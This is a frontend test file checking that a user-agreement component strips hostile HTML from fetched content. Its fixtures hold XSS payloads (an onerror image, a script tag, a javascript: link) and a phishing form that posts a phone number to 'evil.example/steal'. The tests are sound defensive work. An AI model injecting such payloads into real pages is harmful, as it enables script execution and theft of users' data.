import { act, fireEvent, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { NavigatorHost, NavigatorState, Route } from '@/platform/navigator';
import { generateRoute } from '@/route/route_generator';
import { ProtocolPrivacy } from './protocol_privacy';

const { getArguments } = vi.hoisted(() => ({ getArguments: vi.fn() }));
vi.mock('@/core/api/bussiness/user_repository', () => ({
  UserRepository: () => ({ getArguments }),
}));

let navigator: NavigatorState;

async function show(type: number) {
  navigator = new NavigatorState(generateRoute);
  navigator.push(new Route(() => <div>login</div>));
  navigator.push(new Route(() => <ProtocolPrivacy title="用户协议" type={type} />, { transition: 'none' }));
  const view = render(<NavigatorHost navigator={navigator} />);
  await act(async () => undefined);
  return view.container.querySelector('.protocol-privacy-body') as HTMLElement;
}

afterEach(() => {
  getArguments.mockReset();
  vi.restoreAllMocks();
});

describe('ProtocolPrivacy', () => {
  it('asks for its type and shows the HTML without scripts, handlers or script links', async () => {
    getArguments.mockResolvedValue({
      content:
        '<h3>用户服务协议</h3><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script><a href="javascript:alert(1)">链接</a>',
    });
    const body = await show(12);
    expect(getArguments).toHaveBeenCalledWith(12);
    expect(screen.getByText('用户服务协议').tagName).toBe('H3');
    expect(body.innerHTML).not.toMatch(/onerror|<script|javascript:/);
    expect(screen.getByText('链接').tagName).toBe('A');
  });

  it.each([
    ['a reply without content', {}],
    ['no reply data', null],
  ])('shows the placeholder for %s', async (_case, data) => {
    getArguments.mockResolvedValue(data);
    const body = await show(11);
    expect(body.querySelector('div')?.textContent).toBe('暂无数据～');
  });

  it('stays empty under its title when the request fails', async () => {
    vi.spyOn(console, 'log').mockImplementation(() => undefined);
    getArguments.mockRejectedValue(new Error('请求异常3：offline'));
    const body = await show(11);
    expect(body.childElementCount).toBe(0);
    expect(screen.getByText('用户协议')).toBeTruthy();
  });

  it('keeps hostile agreement HTML from acting on the app', async () => {
    getArguments.mockResolvedValue({
      content: [
        '<form action="https://evil.example/steal" method="post">手机号<input name="phone"><button>同意</button></form>',
        '<p>详见<a href="https://example.com/terms">完整条款</a></p>',
      ].join(''),
    });
    const body = await show(12);
    expect(body.querySelector('form, input, button')).toBeNull();
    expect(body.textContent).toContain('手机号');
    await act(async () => {
      fireEvent.click(screen.getByRole('link', { name: '完整条款' }));
    });
    expect(navigator.routes.map((route) => [route.name, route.arguments])).toEqual([
      [undefined, undefined],
      [undefined, undefined],
      ['CUSTOM_WEBVIEW_PAGE', { title: '完整条款', url: 'https://example.com/terms' }],
    ]);
  });
});
